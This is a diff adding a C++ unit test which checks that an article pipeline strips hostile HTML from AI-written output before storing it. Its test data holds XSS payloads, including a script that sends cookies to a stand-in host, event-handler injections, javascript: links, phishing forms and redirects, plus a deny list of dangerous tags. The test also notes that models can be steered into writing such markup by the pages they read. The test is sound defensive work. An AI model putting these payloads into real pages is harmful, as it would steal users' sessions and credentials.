@@ -127,6 +127,108 @@ TEST_F(ArticleRun, WithoutFaqItemsInTheAnswerTheStoredListComesFromTheContentsMa
     }
 }
 
+TEST_F(ArticleRun, HostileMarkupFromTheModelNeverReachesTheStoredArticle) {
+    // Ten kinds of markup a model can be steered into writing by the pages it reads, each with
+    // what may stay of it.
+    struct Hostile {
+        std::string html, left;
+    };
+    const std::vector<Hostile> hostile = {
+        {"<p>Intro<script>fetch('//evil.example/'+document.cookie)</script></p>", "<p>Intro</p>"},
+        {"<p onclick=\"steal()\">Tap<img src=\"/a.png\" onerror=\"steal()\"></p>",
+         "<p>Tap<img src=\"/a.png\"></p>"},
+        {"<p><a href=\"javascript:steal()\">Click</a></p>", "<p>Click</p>"},
+        {"<p><a href=\"data:text/html;base64,PHNjcmlwdD4=\">Open</a></p>", "<p>Open</p>"},
+        {"<iframe src=\"https://evil.example/frame\"></iframe>", ""},
+        {"<form action=\"https://evil.example/login\"><p>Log in</p><input type=\"password\" "
+         "name=\"pw\"></form>",
+         "<p>Log in</p>"},
+        {"<object data=\"https://evil.example/x.swf\"></object><embed "
+         "src=\"https://evil.example/x.swf\">",
+         ""},
+        {"<style>body{display:none}</style><p style=\"position:fixed\">Styled</p>",
+         "<p>Styled</p>"},
+        {"<svg onload=\"steal()\"><circle r=\"1\"/></svg>", ""},
+        {"<base href=\"https://evil.example/\"><meta http-equiv=\"refresh\" "
+         "content=\"0;url=https://evil.example/\">",
+         ""},
+    };
+    // The program's own markup, which must come through byte for byte.
+    const std::string links =
+        "<p>Read <a href=\"https://coffee.example/burr\" target=\"_blank\" rel=\"noopener "
+        "nofollow\">the test</a>, <a href=\"https://example.com/guide\">our guide</a>, <a "
+        "href=\"/grinders\">the list</a> or <a href=\"mailto:desk@example.com\">write</a>.</p>";
+    const std::string figure =
+        "\n<figure class=\"article-image\"><img src=\"data:image/png;base64,iVBORw0KGgo=\" "
+        "alt=\"Burr &amp; blade\" loading=\"lazy\" /><figcaption>Tom&#039;s grinder</figcaption>"
+        "</figure>\n";
+    const std::string faq =
+        "<div class=\"faq-section\" itemscope itemtype=\"https://schema.org/FAQPage\"><div "
+        "itemscope itemprop=\"mainEntity\" itemtype=\"https://schema.org/Question\"><h3 "
+        "itemprop=\"name\">Burr or blade?</h3><div itemscope itemprop=\"acceptedAnswer\" "
+        "itemtype=\"https://schema.org/Answer\"><p itemprop=\"text\">Burr, see <a "
+        "href=\"https://example.com/burr\">why</a>.</p></div></div></div>";
+    std::string content = article_html(150) + links + figure;
+    std::string expected = content;
+    for (const Hostile& h : hostile) {
+        content += h.html;
+        expected += h.left;
+    }
+    content += faq;
+    expected += faq;
+    const Json answer = {
+        {"title", "Best <script>alert(1)</script>Coffee <b onmouseover=\"x()\">Grinders</b>"},
+        {"content", content},
+        {"meta_title", "<style>*{}</style>Grinders"},
+        {"meta_description", "All about <img src=x onerror=alert(1)>grinders"},
+        {"excerpt", "<iframe src=\"https://evil.example/\"></iframe>How to choose"},
+        {"faq_items",
+         {{{"question", "<svg onload=\"x()\"><text>no</text></svg>Why?"},
+           {"answer", "<a href=\"javascript:x()\">Because</a>."}}}}};
+    const std::string forbidden[] = {"<script",     "onclick",     "onerror",   "onload",
+                                     "onmouseover", "javascript:", "data:text", "<iframe",
+                                     "<form",       "<input",      "<object",   "<embed",
+                                     "<style",      "style=",      "<svg",      "<base",
+                                     "<meta",       "http-equiv"};
+
+    struct Case {
+        std::string name;
+        Json steps;
+    };
+    const std::vector<Case> cases = {
+        {"the clean_html step",
+         Json::array({{{"id", "w"}, {"type", "write"}}, {{"id", "c"}, {"type", "clean_html"}}})},
+        {"the clean_html step disabled",
+         Json::array({{{"id", "w"}, {"type", "write"}},
+                      {{"id", "c"}, {"type", "clean_html"}, {"enabled", false}}})},
+        {"no clean_html step", Json::array({{{"id", "w"}, {"type", "write"}}})},
+    };
+    fake.on("POST", "/v1/messages", anthropic_says(answer.dump()));
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        ASSERT_TRUE(save_pipeline(*db, "article", std::nullopt, read_steps(c.steps)).ok());
+        const int64_t own = sql("INSERT INTO briefs (site_id, title, focus_keyword) VALUES "
+                                "(?1, 'Grinders', 'coffee grinder')",
+                                {site});
+        auto outcome = generate_article(*db, own, std::nullopt);
+        ASSERT_TRUE(outcome.ok()) << outcome.error();
+        auto stored = rows("SELECT * FROM articles WHERE brief_id=?1", {own});
+        ASSERT_EQ(stored.size(), 1u);
+        const Json& a = stored[0];
+        EXPECT_EQ(a["content"], expected);
+        EXPECT_EQ(a["title"], "Best Coffee Grinders");
+        EXPECT_EQ(a["meta_title"], "Grinders");
+        EXPECT_EQ(a["meta_description"], "All about grinders");
+        EXPECT_EQ(a["excerpt"], "How to choose");
+        EXPECT_EQ(a["faq_items"], R"([{"answer":"Because.","question":"Why?"}])");
+        for (const char* field :
+             {"content", "title", "meta_title", "meta_description", "excerpt", "faq_items"})
+            for (const std::string& bad : forbidden)
+                EXPECT_EQ(a[field].get<std::string>().find(bad), std::string::npos)
+                    << field << " holds " << bad;
+    }
+}
+
 TEST_F(ArticleRun, DraftModeHoldsAPassingArticleAndPublishDecisionSaysNo) {
     sql("UPDATE sites SET settings='{\"review_mode\":\"draft\"}' WHERE id=?1", {site});
     fake.on("POST", "/v1/messages", anthropic_says(written_article()));
